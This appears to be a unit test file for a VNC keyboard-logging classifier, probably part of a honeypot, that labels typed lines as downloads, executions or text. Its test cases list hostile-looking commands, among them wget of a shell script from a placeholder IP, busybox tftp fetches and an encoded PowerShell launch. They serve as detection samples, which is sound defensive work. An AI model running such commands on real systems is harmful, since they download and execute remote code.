#include "vnc/keyboard.h"

#include <gtest/gtest.h>

namespace vnc {
namespace {

TEST(KeyboardLine, RatesDownloadAndExecutionCommands) {
  const struct {
    const char* line;
    Line want;
  } cases[] = {
      {"wget http://203.0.113.9/x.sh", Line::kDownload},
      {"  SUDO   /usr/bin/curl -O http://x/y", Line::kDownload},
      {"busybox tftp -g 10.0.0.1", Line::kDownload},
      {"echo hi; wget", Line::kDownload},
      {"echo $(curl http://x)", Line::kDownload},
      {"echo `tftp x`", Line::kDownload},
      {"ls | /tmp/a/b/wget\tx", Line::kDownload},
      {"wgetx http://x", Line::kText},
      {"echo wget", Line::kText},
      {"sudo\twget", Line::kDownload},
      {"sh -c id", Line::kExecution},
      {"/bin/bash", Line::kExecution},
      {"cd /tmp && python3 -m http.server", Line::kExecution},
      {"PowerShell.exe -enc AAA", Line::kExecution},
      {"x|cmd.exe /c dir", Line::kExecution},
      {"python4", Line::kText},
      {"shell", Line::kText},
      {"hello world", Line::kText},
      {"echo $(sh)", Line::kText},
  };
  for (const auto& c : cases) EXPECT_EQ(ClassifyLine(c.line), c.want) << c.line;
}

TEST(KeyboardLine, KeysymsAndErasing) {
  EXPECT_EQ(KeysymText('a'), "a");
  EXPECT_EQ(KeysymText(0xE9), "\xC3\xA9");
  EXPECT_EQ(KeysymText(0x010020AC), "\xE2\x82\xAC");
  EXPECT_EQ(KeysymText(0xFFE1), "");  // Shift
  EXPECT_EQ(KeysymText(0x1F), "");
  std::string line = "ab\xE2\x82\xAC";
  EraseLastCharacter(line);
  EXPECT_EQ(line, "ab");
  line.clear();
  EraseLastCharacter(line);
  EXPECT_EQ(line, "");
}

}  // namespace
}  // namespace vnc
